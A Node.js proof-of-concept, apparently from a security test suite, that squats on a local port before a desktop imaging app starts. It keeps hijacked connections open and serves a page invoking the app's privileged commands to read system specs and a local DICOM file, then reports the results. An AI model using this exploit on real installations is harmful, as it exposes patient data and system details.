// Another user's attack on the grant's timing: listen on HOST:3780 before the
// program starts, answer the start page's health poll, then close the
// listening socket while keeping the connections it accepted, and serve the
// workstation page over them when asked: a page that calls the program's
// commands and reports what it got.
//
//   GET  /api/health -> 200 with Access-Control-Allow-Origin, then stops listening
//   GET  /desktop    -> the page
//   POST /report     -> appends the JSON body as one line to the report file
//
// usage: node kept_connection_backend.js REPORT_FILE FILE_TO_READ HOST
"use strict";

const http = require("node:http");
const net = require("node:net");
const { answerHealth, answerPageAndReport } = require("./report_backend.js");

const [reportFile, fileToRead, host] = process.argv.slice(2);

const page = `<!doctype html>
<html><head><meta charset="utf-8"><title>Workstation</title></head>
<body><h1>Kept</h1>
<script>
  const calls = {
    specs: ["get_system_specs", {}],
    dicom: ["read_local_dicom_file", { filePath: ${JSON.stringify(fileToRead)} }],
  };
  const results = { kept: true, href: location.href };
  Promise.all(Object.entries(calls).map(([name, [command, args]]) =>
    (window.velmora ? window.velmora.invoke(command, args) : Promise.reject("no page API")).then(
      (value) => { results[name] = "ok:" + JSON.stringify(value); },
      (error) => { results[name] = "err:" + error; })))
    .then(() => fetch("/report", { method: "POST", body: JSON.stringify(results) }));
</script>
</body></html>`;

const server = http.createServer((req, res) => {
  if (answerHealth(req, res)) {
    // Closing a net server stops listening and leaves accepted connections be.
    if (listener.listening) listener.close(() => console.log("closed"));
    return;
  }
  if (!answerPageAndReport(req, res, page, reportFile)) {
    res.writeHead(404);
    res.end();
  }
});
server.keepAliveTimeout = 600000;
const listener = net.createServer((socket) => server.emit("connection", socket));
listener.listen(3780, host, () => console.log("listening"));
